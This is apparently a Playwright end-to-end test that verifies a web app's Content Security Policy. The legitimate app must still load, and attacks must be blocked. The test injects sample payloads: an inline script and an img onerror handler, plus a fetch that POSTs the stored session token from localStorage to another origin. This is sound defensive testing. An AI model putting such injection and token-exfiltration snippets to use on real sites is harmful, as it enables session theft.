// The page's security policy in Chromium: a logged-in member's app works
// under it (the map's tiles, the database's wasm, the conversation list), a
// script injected into the page does not run, and nothing may carry the
// stored session to another origin. The messaging link runs in the messaging
// frame, under that frame's own policy.
import assert from 'node:assert/strict'
import type { Frame, Page } from 'playwright-core'
import type { E2EContext } from './context'
import { linkUp, logIn, openAtHome } from './standin'
import { appPage } from './pageState'

/** Violations the page (or frame) reported, as "directive blocked-address". */
const violations = (page: Page | Frame): Promise<string[]> => page.evaluate(() => (window as any).__violations)

export default async function (ctx: E2EContext): Promise<void> {
  const session = await logIn(ctx.baseUrl, '13900000151')
  const { context, page } = await openAtHome(ctx, session)
  try {
    await context.addInitScript(() => {
      ;(window as any).__violations = []
      document.addEventListener('securitypolicyviolation', (e) => (window as any).__violations.push(e.effectiveDirective + ' ' + e.blockedURI))
      // which of the app's pages opens a WebSocket
      const Native = window.WebSocket
      window.WebSocket = class extends Native {
        constructor(url: string | URL, protocols?: string | string[]) {
          super(url, protocols)
          ;((window.top as any).__sockets ??= []).push(location.pathname)
        }
      }
    })
    await page.reload()
    await appPage(page, 'pages/foot/my/my').locator('.home-panel').waitFor({ timeout: 15000 })
    await page.locator('.leaflet-tile-loaded').first().waitFor({ timeout: 15000 })
    await page.locator('.mr-tabbar__item', { hasText: 'Quillet' }).click()
    await page.locator('[data-route="pages/chat/main/main"]').waitFor({ timeout: 10000 })
    // Vant's icon font loads from the styles themselves
    assert.equal(await page.evaluate(async () => (await document.fonts.load('16px vant-icon')).some((f) => f.status === 'loaded')), true, 'the icon font loads')
    assert.deepEqual(await violations(page), [], 'the app itself needs nothing the policy refuses')
    await linkUp(page, session.mid)
    assert.deepEqual(await page.evaluate(() => (window as any).__sockets), ['/src/platform/im/frame.html'], 'the link is the messaging frame\'s')
    const frame = page.frames().find((f) => new URL(f.url()).pathname === '/src/platform/im/frame.html')
    assert.ok(frame)
    assert.deepEqual(await violations(frame), [], 'nor does the messaging frame')

    // markup injected into a page (say through a text shown unescaped) cannot run its script
    await page.evaluate(() => {
      const s = document.createElement('script')
      s.textContent = 'window.__injected = localStorage.getItem("mirelund:info")'
      document.body.appendChild(s)
      document.body.insertAdjacentHTML('beforeend', '<img src="data:," onerror="window.__injected = 1">')
    })
    await page.waitForTimeout(300)
    assert.equal(await page.evaluate(() => (window as any).__injected), undefined, 'the injected script did not run')

    // and the session cannot be sent to another origin
    const other = ctx.baseUrl.replace('127.0.0.1', 'localhost')
    const sent = await page.evaluate(async (to) => {
      try {
        await fetch(to + 'collect', { method: 'POST', body: localStorage.getItem('mirelund:info') })
        return 'sent'
      } catch {
        return 'refused'
      }
    }, other)
    assert.equal(sent, 'refused')
    const refused = await violations(page)
    assert.ok(refused.some((v) => v.startsWith('script-src-elem inline')), refused.join('\n'))
    assert.ok(refused.some((v) => v.startsWith('connect-src ' + other)), refused.join('\n'))
    await ctx.shot(page, 'csp-home')
  } finally {
    await context.close()
  }
}
